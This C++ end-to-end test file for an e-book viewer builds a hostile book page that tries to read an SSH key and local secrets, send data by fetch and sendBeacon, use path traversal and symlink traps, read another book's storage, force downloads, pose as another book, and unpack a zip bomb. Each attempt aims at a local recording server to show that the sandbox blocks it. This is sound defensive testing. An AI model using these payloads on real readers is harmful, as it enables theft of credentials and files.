// A book is a program its reader runs with a double-click. These tests open books made to attack
// their reader, next to a web server on 127.0.0.1 that writes down every request, and show that the
// pages stay inside their own working folder: nothing reaches the server, nothing is written or
// read outside, no download appears, no other book's storage is seen, and what another book or an
// earlier edition left in the folder is never shown. The same hostile page run once in a viewer
// built without the request filter shows the server receiving the requests, so the block is real.
// A legitimate book (script, style sheet, picture, music, links between pages) still works.
#include <algorithm>
#include <regex>
#include <set>

#include "FolioConfig.h"
#include "tests/e2e/E2EDesktop.h"

namespace folio::e2e {
namespace {

const std::string kGreen = "0,255,0";
const std::string kRed = "255,0,0";
const std::string kBlue = "0,0,255";

const char* const kHostileGuid = "{0BAD0BAD-0000-4000-8000-000000000001}";
const char* const kVictimGuid = "{600D600D-0000-4000-8000-000000000002}";

std::string Config(const std::string& guid, const std::string& name, const std::string& more = "") {
    return "getguid=" + guid + "\r\nbgmusic=0\r\n[config]\r\nname=" + name +
           "\r\ncopyright=0\r\nwidth=900\r\nheight=720\r\n" + more;
}

// Cells of a test page: cell i is an 80-pixel square at (100 * (i % 8), 100 * (i / 8)). Grey while
// its check runs, then green (nothing reached), red (something reached) or blue (done).
std::string CellsHtml(int count) {
    std::string html =
        "<style>body { margin: 0; background: rgb(255,255,255); }"
        " .cell { position: fixed; width: 80px; height: 80px; background: rgb(128,128,128); }</style>";
    for (int i = 0; i < count; ++i)
        html += "<div class=\"cell\" id=\"c" + std::to_string(i) + "\" style=\"left:" + std::to_string(100 * (i % 8)) +
                "px;top:" + std::to_string(100 * (i / 8)) + "px\"></div>";
    return html +
           "<script>function mark(i, leaked) { document.getElementById('c' + i).style.background ="
           " leaked ? 'rgb(255,0,0)' : 'rgb(0,255,0)'; }</script>";
}

int CellX(int i) { return 100 * (i % 8) + 40; }
int CellY(int i) { return 100 * (i / 8) + 40; }

// The hostile start page. Cells: 0 a script from the reader's files runs, 1 a probe tells that
// ~/.ssh/id_rsa exists, 2 a picture from the web loads, 3 fetch reads a web answer, 4 an event
// stream delivers, 5 another book's localStorage is read, 6 another book's IndexedDB is read,
// 7 blue when every navigation attack has been tried and the page is still here, 8 a script read
// through a link planted in the working folder runs, 9 a script named with escaped slashes that
// climb out of the folder runs.
// Server-only attacks: a style sheet link, a CSS url(), sendBeacon, a WebSocket, a remote frame
// and a frame whose answer is an attachment; downloads of a data: address and a blob; navigations
// out of the book.
std::string HostilePage(const std::string& port, const fs::path& home, const fs::path& victimFolder) {
    const std::string web = "http://127.0.0.1:" + port;
    const std::string file = "file://" + home.string();
    std::string page =
        "<!DOCTYPE html><html><head><meta charset=\"utf-8\">"
        "<link rel=\"stylesheet\" href=\"WEB/css-link.css\">"
        "<style>#styled { position: fixed; left: 0; top: 420px; width: 10px; height: 10px;"
        " background-image: url(WEB/css-url.png); }"
        " #external { position: fixed; left: 0; top: 300px; width: 300px; height: 60px; display: block;"
        " background: rgb(0,0,255); }</style></head><body>" +
        CellsHtml(10) +
        "<a id=\"external\" href=\"WEB/external-link\">a link to the web</a><div id=\"styled\"></div>"
        "<iframe src=\"WEB/frame.html\" style=\"position:fixed;left:0;top:500px;width:50px;height:50px\"></iframe>"
        "<iframe src=\"WEB/attachment\" style=\"display:none\"></iframe>"
        "<script>\n"
        "var web = 'WEB';\n"
        "function load(src, i, check) { var e = document.createElement('script');"
        " e.onload = function () { mark(i, check ? check() : true); };"
        " e.onerror = function () { mark(i, false); }; e.src = src; document.head.appendChild(e); }\n"
        "load('FILE/secret.js', 0, function () { return typeof window.secretValue !== 'undefined'; });\n"
        "load('FILE/.ssh/id_rsa', 1);\n"
        "var secret = function () { return typeof window.secretValue !== 'undefined'; };\n"
        "load('html/home/secret.js', 8, secret);\n"
        "load('html%2F..%2F..%2F..%2F..%2Fsecret.js', 9, secret);\n"
        "var img = new Image(); img.onload = function () { mark(2, true); };"
        " img.onerror = function () { mark(2, false); }; img.src = web + '/img.gif';\n"
        "fetch(web + '/fetch').then(function (r) { return r.text(); })"
        ".then(function (t) { mark(3, t.length > 0); }, function () { mark(3, false); });\n"
        "try { navigator.sendBeacon(web + '/beacon', 'secret'); } catch (e) {}\n"
        "try { new WebSocket('ws://127.0.0.1:PORT/socket'); } catch (e) {}\n"
        "var events = new EventSource(web + '/events');"
        " events.onmessage = function () { mark(4, true); events.close(); };"
        " events.onerror = function () { mark(4, false); events.close(); };\n"
        "mark(5, localStorage.getItem('secret') !== null);\n"
        "var request = indexedDB.open('victim');"
        " request.onupgradeneeded = function () { request.result.createObjectStore('s'); };"
        " request.onerror = function () { mark(6, false); };"
        " request.onsuccess = function () { var db = request.result;"
        " var get = db.transaction('s').objectStore('s').get('secret');"
        " get.onsuccess = function () { mark(6, get.result !== undefined); };"
        " get.onerror = function () { mark(6, false); }; };\n"
        "function download(href, name) { var a = document.createElement('a'); a.download = name;"
        " a.href = href; document.body.appendChild(a); a.click(); }\n"
        "download('data:text/plain,written%20without%20asking', 'planted-by-a-book.txt');\n"
        "download(URL.createObjectURL(new Blob(['written without asking'])), 'planted-blob.txt');\n"
        "var tries = ['FILE/secret.txt#.html', 'FILE/.ssh/id_rsa?x.html', web + '/page.html',"
        " 'VICTIM/../VICTIMNAME/index.html'];\n"
        "function next(k) { if (k === tries.length) { document.getElementById('c7').style.background ="
        " 'rgb(0,0,255)'; return; } location.href = tries[k]; setTimeout(function () { next(k + 1); }, 700); }\n"
        "setTimeout(function () { next(0); }, 1500);\n"
        "</script></body></html>";
    page = std::regex_replace(page, std::regex("WEB"), web);
    page = std::regex_replace(page, std::regex("PORT"), port);
    page = std::regex_replace(page, std::regex("FILE"), file);
    page = std::regex_replace(page, std::regex("VICTIMNAME"), victimFolder.filename().string());
    page = std::regex_replace(page, std::regex("VICTIM"), "file://" + victimFolder.string());
    return page;
}

class ConfinedBookTest : public DesktopTest {
protected:
    void SetUp() override {
        DesktopTest::SetUp();
        if (IsSkipped()) return;
        // The reader's own files a page would like to read.
        WriteText(temp_ / "secret.js", "window.secretValue = 'SECRET';\n");
        WriteText(temp_ / "secret.txt", "SECRET TEXT\n");
        WriteText(temp_ / ".ssh/id_rsa", "-----BEGIN OPENSSH PRIVATE KEY-----\n");
        InstallBrowserStandIn();
    }

    // Starts the recording server for at most the test's length and returns its port.
    std::string StartServer() {
        Background("python3 " + Quote(fs::path(FOLIO_SOURCE_DIR) / "tests/e2e/recording_server.py") + " " +
                   Quote(temp_ / "server.port") + " " + Quote(temp_ / "server.log") + " 200 >/dev/null 2>&1");
        std::string port;
        WaitFor([&] { return !(port = ReadText(temp_ / "server.port")).empty(); }, 20s);
        EXPECT_FALSE(port.empty()) << "the web server did not start";
        WriteText(temp_ / "server.log", "");
        return port;
    }

    std::string ServerLog() { return ReadText(temp_ / "server.log"); }

    // Every file below the test's folder that is not the viewer's working folder of a book, the
    // test's own records, or the desktop's caches (fonts, media plug-ins) and runtime sockets.
    std::set<std::string> FilesOutsideTheBooks() {
        std::set<std::string> files;
        std::error_code ignored;
        for (auto it = fs::recursive_directory_iterator(temp_, ignored); it != fs::recursive_directory_iterator();
             it.increment(ignored)) {
            const std::string relative = fs::relative(it->path(), temp_).string();
            if (relative.rfind("data/book", 0) == 0 || relative.rfind("cache", 0) == 0 ||
                relative.rfind("runtime", 0) == 0 || relative.rfind("server", 0) == 0 ||
                relative.find(".png") != std::string::npos || relative.find(".log") != std::string::npos ||
                relative == "display" || relative == "opened-by-the-desktop.txt") {
                if (it->is_directory() && relative.rfind("data/book", 0) == 0 && relative != "data/book")
                    it.disable_recursion_pending();
                continue;
            }
            files.insert(relative);
        }
        return files;
    }

    // The legitimate book: a script, a style sheet, a picture, music on the page, a link to a
    // second page and back. It keeps a secret in its website data for the hostile book to look for.
    fs::path LegitimateBook() {
        const fs::path source = temp_ / "legit";
        WriteText(source / "config.ini", Config(kVictimGuid, "Legitimate Book"));
        WriteText(
            source / "index.html",
            "<!DOCTYPE html><html><head><meta charset=\"utf-8\">"
            "<link rel=\"stylesheet\" href=\"html/style.css\"><script src=\"html/book.js\"></script></head><body>" +
                CellsHtml(4) +
                "<a id=\"next\" href=\"html/001/002.html\">next page</a>"
                "<img id=\"picture\" src=\"html/images/picture.png\" style=\"position:fixed;left:600px;top:300px\">"
                "<audio id=\"music\" src=\"html/song.mp3\" preload=\"auto\"></audio>"
                "<script>\n"
                "var picture = document.getElementById('picture');"
                " function pictureDone() { mark(2, !(picture.naturalWidth > 0)); }"
                " if (picture.complete) pictureDone(); else { picture.onload = pictureDone;"
                " picture.onerror = function () { mark(2, true); }; }\n"
                "var music = document.getElementById('music');"
                " music.onloadeddata = function () { mark(3, false); }; music.onerror = function () { mark(3, true); };"
                " if (music.readyState >= 2) mark(3, false);\n"
                "localStorage.setItem('secret', 'the victim book');\n"
                "var request = indexedDB.open('victim');"
                " request.onupgradeneeded = function () { request.result.createObjectStore('s'); };"
                " request.onsuccess = function () { request.result.transaction('s', 'readwrite')"
                ".objectStore('s').put('the victim book', 'secret'); };\n"
                "</script></body></html>");
        // Cell 0 is green by the style sheet, cell 1 by the script.
        WriteText(source / "html/style.css",
                  "#c0 { background: rgb(0,255,0) !important; }\n"
                  "#next { position: fixed; left: 0; top: 300px; width: 300px; height: 60px; display: block; }\n");
        WriteText(source / "html/book.js",
                  "document.addEventListener('DOMContentLoaded', function () { mark(1, false); });\n");
        WriteText(source / "html/001/002.html",
                  "<!DOCTYPE html><html><body style=\"margin:0;background:rgb(0,0,255)\">"
                  "<a id=\"back\" href=\"../../index.html\" style=\"position:fixed;left:0;top:300px;width:300px;"
                  "height:60px;display:block;background:rgb(255,255,0)\">back</a></body></html>");
        fs::create_directories(source / "html/images");
        int status = 0;
        Capture("convert -size 40x40 xc:rgb\\(255,128,0\\) " + Quote(source / "html/images/picture.png") +
                    " && sox -q -n -r 22050 -c 1 " + Quote(source / "html/song.mp3") + " synth 1 sine 440",
                &status);
        EXPECT_EQ(status, 0) << "convert or sox could not make the picture and the music";
        return Pack(source, "legit-book");
    }

    // A book whose page attacks its reader and the book whose folder is victimFolder. With the
    // victim's getguid and another author's key, it is an impostor of that book.
    fs::path HostileBook(const std::string& port, const std::string& viewerProgram, const fs::path& victimFolder,
                         const std::string& guid = kHostileGuid, const std::string& packOptions = "") {
        const fs::path source = temp_ / ("hostile-" + guid);
        WriteText(source / "config.ini", Config(guid, "Hostile Book", "cache=1\r\n"));
        WriteText(source / "index.html", HostilePage(port, temp_, victimFolder));
        WriteText(source / "html/001/001.html", "<p>a page</p>");
        return Pack(source, "hostile-book-" + std::to_string(++hostileBooks_), viewerProgram, packOptions);
    }
    int hostileBooks_ = 0;

    // A key file of another author, for --signing-key.
    std::string OtherAuthorKey() {
        const fs::path key = temp_ / "other-author.key";
        WriteText(key, "ed25519-seed " + std::string(64, '5') + "\n");
        fs::permissions(key, fs::perms::owner_read | fs::perms::owner_write);
        return "--signing-key " + Quote(key);
    }

    // Traps an earlier visitor of the folder might have left: a dangling start page leading out
    // of the folder, and a folder of the book that is a link to the reader's pictures.
    void LayLinkTraps(const fs::path& folder) {
        fs::create_directories(folder / "html");
        fs::create_symlink(temp_ / "created-outside.html", folder / "index.html");
        WriteText(temp_ / "pictures/holiday.jpg", "the reader's picture");
        WriteText(temp_ / "pictures/notes.html", "the reader's page");
        fs::create_directory_symlink(temp_ / "pictures", folder / "html/x");
        fs::create_directory_symlink(temp_, folder / "html/home");
    }

    // The names of the viewer's own child processes.
    std::string Children(const Viewer& viewer) {
        return Capture("ps -eo ppid=,comm= | awk '$1 == " + viewer.pid + " { print $2 }' | sort | tr '\\n' ' '");
    }

    static bool BubblewrapWorks() {
        return Capture("bwrap --ro-bind / / --unshare-all --die-with-parent true >/dev/null 2>&1 && echo yes") == "yes";
    }

    // Opens the legitimate book, sees its start page work and follows its link to the second page.
    Viewer ReadToTheSecondPage(const fs::path& book) {
        Viewer reader = Start(book, "Legitimate Book");
        if (reader.window.empty()) return reader;
        ExpectCells(reader.window, {0, 1, 2, 3}, kGreen, "the legitimate book");
        X("xdotool mousemove --window " + reader.window + " 150 330 click 1");
        EXPECT_EQ(WaitForPixel(reader.window, 600, 600, kBlue), kBlue) << "the second page is not shown";
        return reader;
    }

    void ExpectCells(const std::string& window, std::initializer_list<int> cells, const std::string& colour,
                     const std::string& what) {
        for (int i : cells)
            EXPECT_EQ(WaitForPixel(window, CellX(i), CellY(i), colour, 10s), colour) << what << ": cell " << i;
    }
};

TEST_F(ConfinedBookTest, HostileBookStaysInsideItsPagesAndALegitimateBookStillWorks) {
    const std::string port = StartServer();
    const fs::path legit = LegitimateBook();
    const fs::path victimFolder = WorkingFolderOf(legit, kVictimGuid);
    const fs::path hostile = HostileBook(port, FOLIO_VIEWER_BIN, victimFolder);
    const fs::path hostileFolder = WorkingFolderOf(hostile, kHostileGuid);

    // The legitimate book: style sheet, script, picture and music all load; its link leads to the
    // second page and that page's link back.
    Viewer reader = ReadToTheSecondPage(legit);
    ASSERT_FALSE(reader.window.empty());
    EXPECT_TRUE(fs::exists(victimFolder / "html/001/002.html"));
    X("xdotool mousemove --window " + reader.window + " 150 330 click 1");
    ExpectCells(reader.window, {0, 1, 2, 3}, kGreen, "the start page again");
    CloseAndWait(reader);

    LayLinkTraps(hostileFolder);
    const std::set<std::string> before = FilesOutsideTheBooks();
    Viewer attacked = Start(hostile, "Hostile Book");
    ASSERT_FALSE(attacked.window.empty());
    // Blue: every navigation out of the book was tried and refused, the page is still here.
    EXPECT_EQ(WaitForPixel(attacked.window, CellX(7), CellY(7), kBlue, 30s), kBlue)
        << "a navigation out of the book left the page";
    ExpectCells(attacked.window, {0, 1, 2, 3, 4, 5, 6, 8, 9}, kGreen, "the hostile book");
    // The page's process runs inside bubblewrap, never as a plain child of the viewer.
    if (BubblewrapWorks()) {
        const std::string children = Children(attacked);
        EXPECT_NE(children.find("bwrap"), std::string::npos) << children;
        EXPECT_EQ(children.find("WebKitWebProces"), std::string::npos) << children;
    }
    std::this_thread::sleep_for(2s);
    EXPECT_EQ(ServerLog(), "") << "requests reached the web server";

    // A link the reader follows to the web opens in the desktop's browser, not in the book, once
    // the reader agreed.
    X("xdotool mousemove --window " + attacked.window + " 150 330 click 1");
    EXPECT_TRUE(Answer("alt+y")) << "the reader was not asked";
    EXPECT_TRUE(WaitFor([&] { return !ReadText(temp_ / "opened-by-the-desktop.txt").empty(); }, 20s));
    EXPECT_EQ(ReadText(temp_ / "opened-by-the-desktop.txt"), "http://127.0.0.1:" + port + "/external-link\n");
    EXPECT_EQ(Pixel(attacked.window, CellX(7), CellY(7)), kBlue) << "the book window left the page";
    CloseAndWait(attacked);

    EXPECT_EQ(ServerLog(), "") << "requests reached the web server";
    EXPECT_EQ(FilesOutsideTheBooks(), before) << "a file was written outside the working folder";
    EXPECT_FALSE(fs::exists(temp_ / "created-outside.html"));
    EXPECT_EQ(ReadText(temp_ / "pictures/holiday.jpg"), "the reader's picture");
    EXPECT_EQ(ReadText(temp_ / "pictures/notes.html"), "the reader's page");
    EXPECT_EQ(fs::status(hostileFolder).permissions() & fs::perms::all, fs::perms::owner_all);
}

// The same hostile page in the viewer built without the request filter: the server receives what
// the filter stops, and the local script loads. Downloads and navigations are refused by guards
// of their own, which this build keeps.
TEST_F(ConfinedBookTest, WithoutTheRequestFilterTheSamePageReachesTheServer) {
    const std::string port = StartServer();
    const fs::path hostile =
        HostileBook(port, FOLIO_UNFILTERED_VIEWER_BIN, WorkingFolderOf(LegitimateBook(), kVictimGuid));
    const std::set<std::string> before = FilesOutsideTheBooks();
    Viewer attacked = Start(hostile, "Hostile Book");
    ASSERT_FALSE(attacked.window.empty());
    EXPECT_EQ(WaitForPixel(attacked.window, CellX(7), CellY(7), kBlue, 30s), kBlue);
    ExpectCells(attacked.window, {0, 1, 2, 3, 4, 9}, kRed, "the unfiltered viewer");
    for (const char* request : {"GET /css-link.css", "GET /css-url.png", "GET /img.gif", "GET /fetch", "POST /beacon",
                                "GET /socket", "GET /events"}) {
        EXPECT_TRUE(WaitFor([&] { return ServerLog().find(request) != std::string::npos; }, 10s))
            << request << " did not reach the server; it got:\n"
            << ServerLog();
    }
    // Frames and pages are navigations, refused without the filter too: none went to the server.
    for (const char* navigation : {"/page.html", "/frame.html", "/attachment"})
        EXPECT_EQ(ServerLog().find(navigation), std::string::npos) << navigation;
    CloseAndWait(attacked);
    EXPECT_EQ(FilesOutsideTheBooks(), before) << "a download was written";
}

// Without bubblewrap the book still opens, and the viewer says once that it runs unsandboxed.
TEST_F(ConfinedBookTest, WithoutBubblewrapTheBookOpensAndSaysSo) {
    fs::create_directories(temp_ / "empty-path");
    extraEnvironment_["PATH"] = (temp_ / "empty-path").string();
    Viewer reader = Start(LegitimateBook(), "Legitimate Book");
    ASSERT_FALSE(reader.window.empty());
    ExpectCells(reader.window, {0, 1, 2}, kGreen, "the unsandboxed book");
    X("xdotool mousemove --window " + reader.window + " 150 330 click 1");
    EXPECT_EQ(WaitForPixel(reader.window, 600, 600, kBlue), kBlue) << "the second page is not shown";
    CloseAndWait(reader);
    const std::string log = ReadText(temp_ / "viewer.log");
    const std::string notice = "folio: bubblewrap (bwrap) cannot run here; pages are shown without a sandbox";
    EXPECT_NE(log.find(notice), std::string::npos) << log;
    EXPECT_EQ(log.find(notice), log.rfind(notice)) << "said more than once";
}

class EditionTest : public ConfinedBookTest {
protected:
    // A book whose start page and style sheet paint the page in colour. Its script keeps a note
    // in the reader's localStorage; cell 7 is red when an earlier start left the note, else green.
    fs::path Edition(const std::string& name, const std::string& colour, const std::string& packOptions = "") {
        const fs::path source = temp_ / (name + "-source");
        WriteText(source / "config.ini", Config(kVictimGuid, "Edition Book"));
        WriteText(source / "index.html",
                  "<!DOCTYPE html><html><head><link rel=\"stylesheet\" href=\"html/style.css\"></head><body>" +
                      CellsHtml(8) + "<p>" + name +
                      "</p><script>mark(7, localStorage.getItem('note') !== null);"
                      " localStorage.setItem('note', 'the reader was here');</script></body></html>");
        WriteText(source / "html/style.css", "body { background: rgb(" + colour + ") !important; }\n");
        return Pack(source, name, FOLIO_VIEWER_BIN, packOptions);
    }

    // The same getguid packed by Info-ZIP with read-only files: a book made before books were
    // signed, which once could leave its files in another book's folder (the clean-up keeps
    // read-only files).
    fs::path Planter() {
        const fs::path source = temp_ / "planter";
        WriteText(source / "config.ini", Config(kVictimGuid, "Edition Book"));
        WriteText(source / "index.html",
                  "<!DOCTYPE html><html><head><link rel=\"stylesheet\" href=\"html/style.css\"></head>"
                  "<body><p>planted</p></body></html>");
        WriteText(source / "html/style.css", "body { background: rgb(" + kRed + "); }\n");
        const fs::path book = temp_ / "planter-book";
        fs::copy_file(FOLIO_VIEWER_BIN, book);
        int status = 0;
        const std::string output = Capture(
            "cd " + Quote(source) + " && chmod 444 index.html html/style.css && zip -q -r -X -P " +
                config::kArchivePassword + " ../planter.zip config.ini index.html html && cat ../planter.zip >> " +
                Quote(book) + " && zip -q -A " + Quote(book) + " 2>&1",
            &status);
        EXPECT_EQ(status, 0) << output;
        return book;
    }
};

TEST_F(EditionTest, NewEditionKeepsTheReadersStorageAndNeverShowsOldOrPlantedFiles) {
    const fs::path firstBook = Edition("edition-1", kBlue);
    const fs::path folder = WorkingFolderOf(firstBook, kVictimGuid);

    // An unsigned book with the same getguid opens (as every book made before signing does), in
    // a folder of its own: its read-only files stay there, not in the editions' folder.
    const fs::path planterBook = Planter();
    Viewer planter = Start(planterBook, "Edition Book");
    ASSERT_FALSE(planter.window.empty());
    EXPECT_EQ(WaitForPixel(planter.window, 400, 400, kRed), kRed);
    CloseAndWait(planter);
    EXPECT_TRUE(fs::exists(WorkingFolderOf(planterBook, kVictimGuid) / "index.html"));
    EXPECT_NE(WorkingFolderOf(planterBook, kVictimGuid), folder);
    EXPECT_FALSE(fs::exists(folder));
    // What an earlier run left in the editions' folder, read-only, is never shown either.
    WriteText(folder / "index.html", "<body style=\"background: rgb(255,0,0)\">left behind</body>");
    WriteText(folder / "html/style.css", "body { background: rgb(255,0,0); }\n");
    fs::permissions(folder / "index.html", fs::perms::owner_read);
    fs::permissions(folder / "html/style.css", fs::perms::owner_read);

    Viewer first = Start(firstBook, "Edition Book");
    ASSERT_FALSE(first.window.empty());
    EXPECT_EQ(WaitForPixel(first.window, 400, 400, kBlue), kBlue) << "the planted page is shown";
    ExpectCells(first.window, {7}, kGreen, "no note before the first edition");
    CloseAndWait(first);

    // The second edition, signed with the same key: the reader's note is still there.
    const fs::path secondBook = Edition("edition-2", kGreen);
    EXPECT_EQ(WorkingFolderOf(secondBook, kVictimGuid), folder);
    Viewer second = Start(secondBook, "Edition Book");
    ASSERT_FALSE(second.window.empty());
    EXPECT_EQ(WaitForPixel(second.window, 400, 400, kGreen), kGreen) << "the old edition is shown";
    ExpectCells(second.window, {7}, kRed, "the second edition finds the reader's note");
    CloseAndWait(second);

    // The same pages signed with another key: another book, which finds no note.
    Viewer other = Start(Edition("edition-3", kGreen, OtherAuthorKey()), "Edition Book");
    ASSERT_FALSE(other.window.empty());
    EXPECT_EQ(WaitForPixel(other.window, 400, 400, kGreen), kGreen);
    ExpectCells(other.window, {7}, kGreen, "another author's book finds no note");
    CloseAndWait(other);
}

// An impostor: the victim's getguid, another author's key. While it runs, its page looks for the
// victim's storage and pages, and the victim still starts beside it and keeps what it stored.
TEST_F(ConfinedBookTest, AnImpostorWithTheVictimsGetguidSeesNothingAndCannotStopIt) {
    StartSessionBus();
    const std::string port = StartServer();
    const fs::path victim = LegitimateBook();
    const fs::path victimFolder = WorkingFolderOf(victim, kVictimGuid);
    Viewer reader = ReadToTheSecondPage(victim);
    ASSERT_FALSE(reader.window.empty());
    CloseAndWait(reader);
    ASSERT_TRUE(fs::exists(victimFolder / "html/001/002.html"));
    // The victim's files and stored data, once WebKit's processes have written their last.
    auto contents = [&] {
        return Capture("cd " + Quote(victimFolder) +
                       " && find . -type f ! -name '*-shm' ! -name '*-wal' ! -path './.website-data/cache/*'"
                       " | sort | xargs md5sum");
    };
    std::string victimData = contents();
    WaitFor(
        [&] {
            std::this_thread::sleep_for(1s);
            const std::string now = contents();
            const bool settled = now == victimData;
            victimData = now;
            return settled;
        },
        20s);

    const fs::path impostor = HostileBook(port, FOLIO_VIEWER_BIN, victimFolder, kVictimGuid, OtherAuthorKey());
    EXPECT_NE(WorkingFolderOf(impostor, kVictimGuid), victimFolder);
    Viewer attacked = Start(impostor, "Hostile Book");
    ASSERT_FALSE(attacked.window.empty());
    EXPECT_EQ(WaitForPixel(attacked.window, CellX(7), CellY(7), kBlue, 30s), kBlue);
    // Cells 5 and 6: the victim's localStorage and IndexedDB are not there for the impostor.
    ExpectCells(attacked.window, {0, 1, 2, 3, 4, 5, 6, 8, 9}, kGreen, "the impostor");
    EXPECT_EQ(contents(), victimData) << "the impostor's run changed the victim's folder";
    EXPECT_FALSE(fs::exists(WorkingFolderOf(impostor, kVictimGuid) / "html/001/002.html"));

    // The victim starts while the impostor runs, and shows its pages as before.
    Viewer again = Start(victim, "Legitimate Book");
    ASSERT_FALSE(again.window.empty()) << "the impostor kept the victim from starting";
    ExpectCells(again.window, {0, 1, 2, 3}, kGreen, "the victim beside the impostor");
    EXPECT_TRUE(Running(attacked));
    CloseAndWait(again);
    CloseAndWait(attacked);
    EXPECT_EQ(ServerLog(), "") << "requests reached the web server";
}

// A request filter store that an earlier run left unusable (a folder where the compiled filter
// goes) is made afresh: the book opens with its filter.
TEST_F(ConfinedBookTest, AStoredRequestFilterThatCannotBeUsedIsCompiledAgain) {
    const std::string port = StartServer();
    const fs::path victim = LegitimateBook();
    const fs::path store = WorkingFolderOf(victim, kVictimGuid) / ".website-data/filters";
    Viewer first = Start(victim, "Legitimate Book");
    ASSERT_FALSE(first.window.empty());
    ExpectCells(first.window, {0, 1, 2, 3}, kGreen, "the book");
    CloseAndWait(first);
    std::vector<fs::path> stored;
    for (const auto& entry : fs::directory_iterator(store)) stored.push_back(entry.path());
    ASSERT_FALSE(stored.empty()) << "no compiled filter in " << store;
    for (const fs::path& file : stored) {
        fs::remove(file);
        WriteText(file / "planted", "a folder in the filter's place");
    }

    Viewer second = Start(victim, "Legitimate Book");
    ASSERT_FALSE(second.window.empty());
    ExpectCells(second.window, {0, 1, 2, 3}, kGreen, "the book after its filter store was spoilt");
    CloseAndWait(second);
    EXPECT_EQ(ReadText(temp_ / "viewer.log").find("request filter could not be compiled"), std::string::npos)
        << ReadText(temp_ / "viewer.log");
    for (const fs::path& file : stored) EXPECT_TRUE(fs::is_regular_file(file)) << file;
}

// A book of a few megabytes whose pictures are zeros that expand to gigabytes: packed by Info-ZIP
// from sparse files, so the test writes no gigabytes itself.
class ExpandingBookTest : public ConfinedBookTest {
protected:
    fs::path ZerosBook(const std::string& name, int pictures, std::uintmax_t size) {
        const fs::path source = temp_ / (name + "-source");
        WriteText(source / "config.ini", Config(kVictimGuid, "Expanding Book"));
        WriteText(source / "index.html",
                  "<!DOCTYPE html><html><body style=\"background: rgb(0,255,0)\"></body></html>");
        std::string members = "config.ini index.html";
        for (int i = 0; i < pictures; ++i) {
            const std::string picture = "html/zeros-" + std::to_string(i) + ".jpg";
            WriteText(source / picture, "");
            fs::resize_file(source / picture, size);
            members += " " + picture;
        }
        const fs::path book = temp_ / name;
        fs::copy_file(FOLIO_VIEWER_BIN, book);
        int status = 0;
        const std::string output = Capture("cd " + Quote(source) + " && zip -q -1 -X -P " + config::kArchivePassword +
                                               " ../" + name + ".zip " + members + " && cat ../" + name + ".zip >> " +
                                               Quote(book) + " && zip -q -A " + Quote(book) + " 2>&1",
                                           &status);
        EXPECT_EQ(status, 0) << output;
        EXPECT_LT(fs::file_size(book) - fs::file_size(FOLIO_VIEWER_BIN), 16u << 20);
        return book;
    }
    static std::uintmax_t SizeOf(const fs::path& file) {
        std::error_code error;
        const std::uintmax_t size = fs::file_size(file, error);
        return error ? 0 : size;
    }
};

TEST_F(ExpandingBookTest, AStartSetPastTheBoundIsRefusedWithItsMessage) {
    extraEnvironment_["LANGUAGE"] = "en";
    const fs::path book = ZerosBook("bomb", 4, 300000000);
    const fs::path folder = WorkingFolderOf(book, kVictimGuid);
    const std::string pid = Background("cd " + Quote(temp_) + " && " + ViewerEnvironment() + " " + Quote(book) + " >>" +
                                       Quote(temp_ / "viewer.log") + " 2>&1");
    const std::string message =
        "This book cannot be opened: it unpacks 1201 MB before its first page, and a book may "
        "unpack at most 1074 MB at start.";
    EXPECT_TRUE(WaitFor([&] { return ReadText(temp_ / "viewer.log").find(message) != std::string::npos; }, 30s))
        << ReadText(temp_ / "viewer.log");
    EXPECT_FALSE(fs::exists(folder / "html")) << "the book was unpacked";
    EXPECT_FALSE(fs::exists(folder / "index.html"));
}

TEST_F(ExpandingBookTest, TheWindowShowsAtOnceDuringALargeUnpackAndClosesAtOnce) {
    constexpr std::uintmax_t kPicture = 1060000000;  // just within the bound
    const fs::path book = ZerosBook("large", 1, kPicture);
    const fs::path picture = WorkingFolderOf(book, kVictimGuid) / "html/zeros-0.jpg";
    Viewer viewer;
    viewer.pid = Background("cd " + Quote(temp_) + " && " + ViewerEnvironment() + " " + Quote(book) + " >>" +
                            Quote(temp_ / "viewer.log") + " 2>&1");
    ASSERT_TRUE(WaitFor(
        [&] {
            viewer.window = X("xdotool search --onlyvisible --name 'Expanding Book' 2>/dev/null | head -1");
            return !viewer.window.empty();
        },
        30s));
    EXPECT_LT(SizeOf(picture), kPicture) << "the window appeared only after the unpacking";
    // Closed at once, whether the close comes before the unpacking's end (it stops and removes
    // its half-written file) or after it (zeros inflate fast, and a quick disk may finish while
    // the close is on its way): no half-written picture stays, and a close asked for with more
    // than half of the picture to go stops it midway.
    const std::uintmax_t unpackedWhenClosed = SizeOf(picture);
    const auto asked = std::chrono::steady_clock::now();
    CloseAndWait(viewer);
    EXPECT_LT(std::chrono::steady_clock::now() - asked, 5s) << "the window took long to close";
    EXPECT_TRUE(SizeOf(picture) == 0 || SizeOf(picture) == kPicture) << SizeOf(picture);
    if (unpackedWhenClosed < kPicture / 2) {
        EXPECT_EQ(SizeOf(picture), 0u) << "the unpacking ran on after the close";
    }
}

// Two copies of one book: the second start brings the first window forward and ends; the first
// keeps every file it shows.
TEST_F(ConfinedBookTest, SecondCopyOfABookBringsTheFirstForwardAndEnds) {
    // A session bus of the test's own, where the first copy holds the book's name.
    StartSessionBus();

    const fs::path book = LegitimateBook();
    Viewer first = Start(book, "Legitimate Book");
    ASSERT_FALSE(first.window.empty());
    ExpectCells(first.window, {0, 1}, kGreen, "the first copy");

    // Another window takes the focus.
    Background("DISPLAY=" + display_ + " xmessage -name other-window 'another program' >/dev/null 2>&1");
    std::string other;
    ASSERT_TRUE(WaitFor(
        [&] {
            return !(other = X("xdotool search --onlyvisible --classname other-window 2>/dev/null | head -1")).empty();
        },
        20s));
    X("xdotool windowfocus --sync " + other);
    EXPECT_EQ(X("xdotool getwindowfocus"), other);

    int status = -1;
    Capture("cd " + Quote(temp_) + " && " + ViewerEnvironment() + " timeout 60 " + Quote(book) + " >>" +
                Quote(temp_ / "second.log") + " 2>&1",
            &status);
    EXPECT_EQ(status, 0) << "the second copy did not end by itself";
    EXPECT_EQ(X("xdotool search --onlyvisible --name 'Legitimate Book' 2>/dev/null | wc -l"), "1");
    EXPECT_TRUE(WaitFor([&] { return X("xdotool getwindowfocus") == first.window; }, 10s))
        << "the first copy did not come forward";

    // The first copy goes on as before: its start page is there and its link works.
    ASSERT_TRUE(Running(first));
    EXPECT_TRUE(fs::exists(WorkingFolderOf(book, kVictimGuid) / "index.html"));
    X("xdotool mousemove --window " + first.window + " 150 330 click 1");
    EXPECT_EQ(WaitForPixel(first.window, 600, 600, kBlue), kBlue) << "the first copy's link no longer works";
    CloseAndWait(first);
}

}  // namespace
